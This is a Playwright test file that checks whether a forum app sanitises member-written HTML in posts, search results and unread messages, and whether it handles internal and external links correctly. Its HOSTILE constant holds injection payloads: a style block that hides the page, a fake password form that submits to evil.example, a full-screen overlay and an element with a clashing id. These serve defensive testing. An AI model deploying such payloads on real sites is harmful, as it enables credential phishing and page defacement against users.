/**
 * HTML a member wrote, as other members and visitors meet it: a forum post with a style block, a
 * fake password form and a full-screen overlay leaves the thread and the search page as they are;
 * a message with a style block leaves the recipient's pages visible under the unread panel; links
 * in a post to the app's own host change the page inside the app, others open a window of their
 * own.
 */
import { type APIRequestContext, expect, type Page, test } from '@playwright/test'
import { DEMO_API_KEY } from '../src/core/config.ts'
import { authToken, logInAs, pageShown, screenshot, setFault } from './fixtures.ts'

/** A thread no other test writes in. */
const THREAD = { id: 'ft30', theme: 'th3' }
const HOSTILE = [
  '<style>body{display:none}</style>',
  '<form action="https://evil.example"><input name="pw" type="password" placeholder="Passwort"><button>Anmelden</button></form>',
  '<div style="position:fixed;inset:0;z-index:9999;background:white">Wartungsarbeiten</div>',
  '<img id="content" src="https://example.org/x.png">',
].join('')

/** A session of the demo user, for calls of the API as the app sends them. */
async function sessionOf(request: APIRequestContext, username: string): Promise<string> {
  const res = await request.get('/vapi/user/siteuser.php', { headers: { 'x-api-key': DEMO_API_KEY } })
  const token = res.headers()['x-auth-token']
  expect((await request.post('/__test/login', { data: { token, username } })).ok()).toBe(true)
  return token
}

/** Posts HTML into the thread as the member, as a plain POST with the app's key may do. */
async function postAs(request: APIRequestContext, username: string, html: string): Promise<void> {
  const res = await request.post('/vapi/pages/forum/thread.php', {
    headers: {
      'x-api-key': DEMO_API_KEY,
      'x-auth-token': await sessionOf(request, username),
      'content-type': 'application/x-www-form-urlencoded',
    },
    data: new URLSearchParams({ threadid: THREAD.id, htmltext: html }).toString(),
  })
  expect(res.ok()).toBe(true)
}

/** The page stays drawn: the body is shown, nothing of the post is fixed over it, no control came in. */
async function expectPageIntact(page: Page, within: string) {
  expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
  await expect(page.locator('.user-bar, #content').first()).toBeVisible()
  const member = page.locator(within)
  await expect(member.locator('form, input, button, select, textarea, style, [style], [id]')).toHaveCount(0)
  await expect(page.locator('input[name="pw"], input[placeholder="Passwort"]')).toHaveCount(0)
  expect(await page.locator('#content').count()).toBe(1)
  const fixed = await member.evaluateAll((roots) =>
    roots.some((root) =>
      [...root.querySelectorAll('*')].some((e) => getComputedStyle(e).position === 'fixed'),
    ),
  )
  expect(fixed).toBe(false)
}

test.describe('a post with a style block, a password form and an overlay', () => {
  test.beforeAll(async ({ request }) => {
    await postAs(request, 'anna', `<p>Zeltlager-Planung</p>${HOSTILE}`)
  })

  test('leaves the thread and the search page visible, with no control of the post', async ({ page }) => {
    await page.setViewportSize({ width: 1280, height: 900 })
    await page.goto(`/forum/thread.php?parentthreadid=${THREAD.theme}&threadid=${THREAD.id}&page=last`)
    await pageShown(page)
    const post = page.locator('.page-forum-thread .artikel-frame .content', { hasText: 'Zeltlager-Planung' })
    await expect(post).toHaveCount(1)
    await expect(post).toContainText('Wartungsarbeiten')
    await post.scrollIntoViewIfNeeded()
    await expectPageIntact(page, '.page-forum-thread .artikel-frame .content')
    // what lies at the window's middle is the app's page, not a layer of the post over it
    const atMiddle = await page.evaluate(
      () => document.elementFromPoint(640, 450)?.closest('#content') !== null,
    )
    expect(atMiddle).toBe(true)
    await screenshot(page, 'member-html-thread-1280')

    await page.goto(`/forum/search.php?parentthreadid=${THREAD.theme}&searchtext=Zeltlager-Planung`)
    await pageShown(page)
    await expect(
      page.locator('.page-forum-search .artikel .text', { hasText: 'Zeltlager-Planung' }),
    ).not.toHaveCount(0)
    await expectPageIntact(page, '.page-forum-search .artikel .text')
    await screenshot(page, 'member-html-search-1280')
  })
})

test('links in a post: the own host changes the page inside the app, another opens a window of its own', async ({
  page,
  context,
  request,
  baseURL,
}) => {
  await postAs(
    request,
    'clara',
    `<p>Verlinkt: <a href="${baseURL}/tabelle.php?ligaid=l9">zur Tabelle</a> und <a href="https://example.org/verband">Verband</a></p>`,
  )
  await context.route('https://example.org/**', (route) =>
    route.fulfill({ body: 'Verband', contentType: 'text/html' }),
  )
  await page.setViewportSize({ width: 375, height: 800 })
  await page.goto(`/forum/thread.php?parentthreadid=${THREAD.theme}&threadid=${THREAD.id}&page=last`)
  await pageShown(page)
  const post = page.locator('.page-forum-thread .artikel-frame .content', { hasText: 'Verlinkt:' }).last()

  const opened = context.waitForEvent('page')
  await post.getByRole('link', { name: 'Verband' }).click()
  const other = await opened
  await expect.poll(() => other.url()).toBe('https://example.org/verband')
  await other.close()
  await expect(page).toHaveURL(/forum\/thread\.php/)

  // a document loaded again would have lost this mark
  await page.evaluate(() => {
    ;(window as { sameDocument?: boolean }).sameDocument = true
  })
  await post.getByRole('link', { name: 'zur Tabelle' }).click()
  await page.locator('page-content.page-tabelle.is-visible:not([transitioning])').waitFor()
  await expect(page.locator('page-content.page-tabelle liga-header .titel')).toHaveText('KL A 2026')
  expect(await page.evaluate(() => (window as { sameDocument?: boolean }).sameDocument)).toBe(true)
})

test('a message with a style block leaves the recipient’s pages visible, its panel open too', async ({
  page,
  request,
}) => {
  await page.setViewportSize({ width: 1280, height: 900 })
  await page.goto('/tabelle.php?ligaid=l10')
  await pageShown(page)
  await logInAs(page, request, 'ben')
  // ben's unread messages as the server answers them, one of them now with the style block: only
  // for this session, so that no other test meets it
  const token = await authToken(page)
  const headers = { 'x-api-key': DEMO_API_KEY, 'x-auth-token': token }
  const unread = await (await request.get('/vapi/messaging/messages.php?action=unread', { headers })).json()
  expect(unread.artikels.length).toBeGreaterThan(0)
  unread.artikels[0].text = `<p>Treffpunkt am Sportplatz</p>${HOSTILE}`
  unread.checksum = 'with-style'
  await setFault(request, 'messaging/messages.php?action=unread*', { token, text: JSON.stringify(unread) })
  await page.reload()
  await pageShown(page)

  await page.locator('#postbox-button').hover()
  const panel = page.locator('.user-info.postbox unread-messages .qx-window')
  await expect(panel).toBeVisible()
  const message = panel.locator('.message .msg', { hasText: 'Treffpunkt am Sportplatz' })
  await expect(message).toHaveCount(1)
  await message.scrollIntoViewIfNeeded()
  await expectPageIntact(page, 'unread-messages .message .msg')
  await screenshot(page, 'member-html-unread-panel-1280')

  // another page, with the panel drawn in the user bar
  await page.mouse.move(640, 700)
  await page.goto('/forum/themen.php')
  await pageShown(page)
  await expect(page.locator('#postbox-button .badge')).toHaveAttribute('badge-number', /^[1-9]\d*$/)
  await expectPageIntact(page, 'unread-messages .message .msg')
  await expect(page.locator('#content page-content').last()).toBeVisible()
})
